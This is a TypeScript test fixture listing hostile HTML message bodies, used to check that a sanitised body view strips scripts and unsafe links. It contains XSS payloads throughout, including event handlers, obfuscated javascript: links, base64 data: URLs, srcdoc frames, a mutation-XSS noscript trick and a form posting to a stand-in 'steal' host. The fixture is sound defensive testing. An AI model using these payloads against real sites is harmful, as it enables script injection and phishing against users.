// Bodies that try every way of running code, loading a page or moving the app
// elsewhere, for the tests of both forms of the body view. Each still holds
// text that must show, and says which addresses a tap on it may open.
import { HOSTILE_BODY } from '../../../server/news';

export interface HostileBody {
  name: string;
  html: string;
  /** Texts that must still show. */
  shows: string[];
  /** Texts that must never show (code, addresses of things that were removed). */
  never: string[];
  /** The addresses a tap on the body may open, in order. */
  opens: string[];
}

const MARK = '__hostile';

export const HOSTILE_BODIES: readonly HostileBody[] = [
  {
    name: 'a refresh that moves to another address',
    html:
      '<meta http-equiv="refresh" content="1;url=https://anywhere.test/phish">' +
      '<p>Họp phụ huynh lúc 8 giờ</p>',
    shows: ['Họp phụ huynh lúc 8 giờ'],
    never: ['anywhere.test'],
    opens: [],
  },
  {
    name: 'a refresh in a head, to a script address',
    html:
      '<html><head><meta http-equiv="Refresh" content="0; URL=javascript:window.__hostile=1">' +
      '<base href="https://anywhere.test/"><link rel="stylesheet" href="https://anywhere.test/a.css">' +
      '</head><body><p>Lịch nghỉ lễ</p></body></html>',
    shows: ['Lịch nghỉ lễ'],
    never: ['anywhere.test', MARK],
    opens: [],
  },
  {
    name: 'scripts',
    html:
      `<p>Trước</p><script>window.${MARK}="script";document.write("Chèn")</script>` +
      `<script src="https://anywhere.test/x.js"></script><p>Sau</p>`,
    shows: ['Trước', 'Sau'],
    never: [MARK, 'Chèn', 'anywhere.test'],
    opens: [],
  },
  {
    name: 'event handlers',
    html:
      `<p onclick="window.${MARK}='click'" onmouseover="window.${MARK}='over'">Bấm vào dòng này</p>` +
      `<img src="x" onerror="window.${MARK}='error'">` +
      `<b onfocus="window.${MARK}='focus'" autofocus tabindex="0">Chữ đậm</b>` +
      `<body onload="window.${MARK}='load'">`,
    shows: ['Bấm vào dòng này', 'Chữ đậm'],
    never: [MARK],
    opens: [],
  },
  {
    name: 'script links, plain and disguised',
    html:
      `<a href="javascript:window.${MARK}='link'">Mở liên kết</a> ` +
      `<a href="jav&#x09;ascript:window.${MARK}='tab'">Liên kết hai</a> ` +
      `<a href="  JaVaScRiPt:window.${MARK}='case'">Liên kết ba</a> ` +
      `<a href="vbscript:msgbox(1)">Liên kết bốn</a>`,
    shows: ['Mở liên kết', 'Liên kết hai', 'Liên kết ba', 'Liên kết bốn'],
    never: [MARK, 'msgbox'],
    opens: [],
  },
  {
    name: 'data links and pictures',
    html:
      '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Tài liệu đính kèm</a>' +
      '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">' +
      '<a href="file:///etc/passwd">Tệp</a> <a href="intent://scan#Intent;scheme=x;end">Ứng dụng</a>',
    shows: ['Tài liệu đính kèm', 'Tệp', 'Ứng dụng'],
    never: ['base64', 'passwd', 'intent:'],
    opens: [],
  },
  {
    name: 'frames, a page in srcdoc, objects and embeds',
    html:
      `<iframe srcdoc="<script>parent.${MARK}='srcdoc'</script>" src="https://anywhere.test/"></iframe>` +
      '<frameset><frame src="https://anywhere.test/f"></frameset>' +
      '<object data="https://anywhere.test/x.swf"></object><embed src="https://anywhere.test/y">' +
      '<p>Sau khung</p>',
    shows: ['Sau khung'],
    never: [MARK, 'anywhere.test'],
    opens: [],
  },
  {
    name: 'a form that sends elsewhere',
    html:
      '<form action="https://anywhere.test/steal" method="post"><input name="q" value="mật khẩu">' +
      `<button type="submit" formaction="javascript:window.${MARK}='form'">Gửi</button></form>` +
      '<p>Cuối thư</p>',
    shows: ['Gửi', 'Cuối thư'],
    never: [MARK, 'anywhere.test', 'mật khẩu'],
    opens: [],
  },
  {
    name: 'a drawing with handlers',
    html:
      `<svg onload="window.${MARK}='svg'"><a href="javascript:window.${MARK}='svg link'"><text>Trong hình</text></a>` +
      `<animate onbegin="window.${MARK}='animate'" attributeName="x" dur="1s"></animate></svg>` +
      `<math><maction actiontype="statusline" xlink:href="javascript:window.${MARK}=1">m</maction></math>` +
      '<p>Sau hình</p>',
    shows: ['Sau hình'],
    never: [MARK, 'Trong hình'],
    opens: [],
  },
  {
    name: 'styles that cover the screen',
    html:
      '<style>*{position:fixed!important;top:0;left:0;width:100vw;height:100vh;background:#f00}</style>' +
      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">' +
      'Che màn hình</div><p style="font-size:500px">Chữ to</p>',
    shows: ['Che màn hình', 'Chữ to'],
    never: ['position', 'fixed'],
    opens: [],
  },
  {
    name: 'a web link among the rest',
    html:
      '<p>Xem <a href="https://example.org/hop" target="_top" rel="opener">trang của trường</a> và ' +
      `<a href="javascript:window.${MARK}=1">không phải liên kết</a>.</p>` +
      '<p><a href="http://example.org/anh"><img src="https://example.org/anh.png" alt="ảnh"></a></p>',
    shows: ['trang của trường', 'không phải liên kết'],
    never: [MARK],
    opens: ['https://example.org/hop', 'http://example.org/anh'],
  },
  {
    name: 'the stand-in’s hostile body',
    html: HOSTILE_BODY,
    shows: ['nội dung an toàn', 'Bấm vào dòng này', 'Mở liên kết', 'Nền', 'Gửi'],
    never: [MARK],
    opens: [],
  },
  {
    // a classic that fools cleaners which serialise and parse again
    name: 'markup hidden in an attribute of a dropped element',
    html:
      '<p>Đầu thư</p>' +
      `<noscript><p title="</noscript><img src=x onerror=window.${MARK}=1>">x</p></noscript>`,
    shows: ['Đầu thư'],
    never: [MARK],
    opens: [],
  },
];
